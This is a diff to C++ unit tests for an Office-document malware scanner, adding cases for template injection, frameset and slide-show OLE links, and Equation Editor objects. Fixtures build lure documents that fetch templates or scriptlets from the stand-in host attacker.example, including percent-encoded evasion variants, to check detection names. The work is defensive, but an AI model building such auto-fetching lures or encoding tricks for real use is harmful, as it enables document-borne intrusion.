@@ -6,6 +6,7 @@
 
 #include "ext_scan_clean/ext_scan_clean.h"
 #include "tests/cfb_builder.h"
+#include "tests/equation_workbook.h"
 #include "tests/package_builder.h"
 
 namespace sifter::ext_scan_clean {
@@ -283,22 +284,25 @@ std::vector<t::PkgMember> templateParts(const std::string& rels, const std::stri
 
 TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
   const std::string http = "http://attacker.example/t.dotm";
+  // An attached template at `target`, named by the settings.
+  auto attached = [](const std::string& target) {
+    return templateParts(Rel("rId1", kAttached, target, "External"),
+                         settingsWith("<w:attachedTemplate r:id=\"rId1\"/>"));
+  };
   struct Case {
     const char* what;
     std::vector<t::PkgMember> parts;
     std::string name;
   } cases[] = {
-      {"remote template referenced from the settings",
-       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+      {"remote template referenced from the settings", attached(http), "MSWord.TemplateInjection.a"},
+      {"a local template without macros", attached("file:///C:/T/normal.dotx"), ""},
+      {"a local template with macros", attached("FILE:///C:/T/evil.DOTM"), "MSWord.TemplateInjection.a"},
+      // Targets as Word resolves them, percent-decoded.
+      {"a remote template, percent-encoded", attached("%68ttp://attacker.example/t.dotm"),
        "MSWord.TemplateInjection.a"},
-      {"a local template without macros",
-       templateParts(Rel("rId1", kAttached, "file:///C:/T/normal.dotx", "External"),
-                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
-       ""},
-      {"a local template with macros",
-       templateParts(Rel("rId1", kAttached, "FILE:///C:/T/evil.DOTM", "External"),
-                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+      {"a local template with macros, its extension percent-encoded", attached("file:///C:/T/evil.dot%6D"),
        "MSWord.TemplateInjection.a"},
+      {"a local template without macros, its scheme percent-encoded", attached("%66ile:///C:/T/normal.dotx"), ""},
       {"the template not referenced",
        templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
        ""},
@@ -326,6 +330,15 @@ TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
                  "<w:webSettings " + wr() + "><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
                  "</w:frame></w:frameset></w:webSettings>")},
        "MSWord.Framesetolelink.a"},
+      // Judged as the same page unencoded.
+      {"a frameset page on the local disk, its scheme percent-encoded",
+       {Part("word/_rels/webSettings.xml.rels",
+             RelationshipsWith(Rel("rId1", kFrame, "%66ile:///C:/T/f.html", "External"))),
+        Part("word/webSettings.xml",
+             t::XmlDecl() +
+                 "<w:webSettings " + wr() + "><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
+                 "</w:frame></w:frameset></w:webSettings>")},
+       ""},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.what);
@@ -398,6 +411,35 @@ std::string utf16(const std::string& ascii, bool bom) {
   return out;
 }
 
+// A slide show (.ppsx) whose slide holds an OLE object linked to `target`,
+// shown and activated by its verb as the show starts.
+std::string slideShow(const t::TempDir& dir, const std::string& target) {
+  const std::string path = dir / "show.ppsx";
+  const std::string p = "http://schemas.openxmlformats.org/presentationml/2006/main";
+  t::BuildPackage(
+      path,
+      {"",
+       {},
+       {Part("[Content_Types].xml",
+             ContentTypesWith(Override("/ppt/presentation.xml",
+                                       "application/vnd.openxmlformats-officedocument.presentationml.slideshow.main+xml") +
+                              Override("/ppt/slides/slide1.xml",
+                                       "application/vnd.openxmlformats-officedocument.presentationml.slide+xml"))),
+        Part("ppt/presentation.xml", t::XmlDecl() + "<p:presentation xmlns:p=\"" + p + "\"/>"),
+        Part("ppt/slides/slide1.xml",
+             t::XmlDecl() + "<p:sld xmlns:p=\"" + p +
+                 "\" xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><p:cSld><p:spTree>"
+                 "<p:graphicFrame><p:nvGraphicFramePr><p:cNvPr id=\"4\" name=\"Object 3\"/></p:nvGraphicFramePr>"
+                 "<a:graphic xmlns:a=\"http://schemas.openxmlformats.org/drawingml/2006/main\"><a:graphicData>"
+                 "<p:oleObj r:id=\"rId1\" progId=\"\"><p:link updateAutomatic=\"1\"/></p:oleObj></a:graphicData>"
+                 "</a:graphic></p:graphicFrame></p:spTree></p:cSld><p:timing><p:tnLst><p:par><p:cTn id=\"1\">"
+                 "<p:childTnLst><p:cmd type=\"verb\" cmd=\"0\"><p:cBhvr><p:cTn id=\"2\" dur=\"1\">"
+                 "<p:stCondLst><p:cond delay=\"0\"/></p:stCondLst></p:cTn><p:tgtEl><p:spTgt spid=\"4\"/></p:tgtEl>"
+                 "</p:cBhvr></p:cmd></p:childTnLst></p:cTn></p:par></p:tnLst></p:timing></p:sld>"),
+        Part("ppt/slides/_rels/slide1.xml.rels", RelationshipsWith(Rel("rId1", kOleObject, target, "External")))}});
+  return path;
+}
+
 TEST(OoxmlExtendAttack, LinksAndFields) {
   struct Case {
     const char* what;
@@ -447,6 +489,14 @@ TEST(OoxmlExtendAttack, LinksAndFields) {
                             false))});
        },
        kOleLinkName},
+      // A slide show starts on opening, and Office fetches the link's
+      // target percent-decoded.
+      {"a slide show's OLE link to a percent-encoded web address",
+       [](const t::TempDir& d) { return slideShow(d, "%68ttp://attacker.example/x.sct"); }, kOleLinkName},
+      {"a slide show's OLE link to a percent-encoded scriptlet address",
+       [](const t::TempDir& d) { return slideShow(d, "%73cript:%68ttp%3A//attacker.example/x.sct"); }, kOleLinkName},
+      {"a slide show's OLE link to a percent-encoded share",
+       [](const t::TempDir& d) { return slideShow(d, "%66ile://srv/share/x.sct"); }, ""},
       {"a slide's OLE object linked to a share",
        [](const t::TempDir& d) {
          const std::string path = d / "s.pptx";
@@ -613,6 +663,41 @@ TEST(OoxmlExtendAttack, EmbeddedEquationEditorObjects) {
     Scanned s = attack(docx(dir, {t::PartFromFile(c.part, dir / "object.bin")}));
     EXPECT_EQ(s.error, "");
     EXPECT_EQ(s.name, c.hit ? kEquationName : "");
+  }
+}
+
+// A workbook that loads its object on opening, the object of each class
+// under which Office starts the Equation Editor, or an ordinary picture.
+TEST(OoxmlExtendAttack, EquationEditorObjectsOfEveryClassTheEditorRuns) {
+  const struct {
+    const char* what;
+    t::Clsid clsid;
+    std::string oleClass;
+    std::string name;
+  } cases[] = {
+      {"Equation 3.0", t::Equation3Class(), "0002CE02-0000-0000-C000-000000000046", kEquationName},
+      {"Equation 2.0", t::Equation2Class(), "00021700-0000-0000-C000-000000000046", kEquationName},
+      {"a picture", t::PictureClass(), "0003000A-0000-0000-C000-000000000046", ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.what);
+    t::TempDir dir;
+    t::EquationWorkbook(dir / "lure.xlsx", c.clsid);
+    // What python3-olefile reads of the object: its root class and its
+    // native data.
+    std::string facts;
+    ASSERT_EQ(t::Run(t::Python() + " -c " +
+                         t::ShellQuote("import io, sys, zipfile, olefile\n"
+                                       "o = olefile.OleFileIO(io.BytesIO(zipfile.ZipFile(sys.argv[1]).read("
+                                       "'xl/embeddings/oleObject1.bin')))\n"
+                                       "print(o.root.clsid, len(o.openstream('\\x01Ole10Native').read()))") +
+                         " " + t::ShellQuote(dir / "lure.xlsx"),
+                     &facts),
+              0);
+    EXPECT_EQ(facts, c.oleClass + " 90\n");
+    Scanned s = attack(dir / "lure.xlsx");
+    EXPECT_EQ(s.error, "");
+    EXPECT_EQ(s.name, c.name);
   }
 }
 
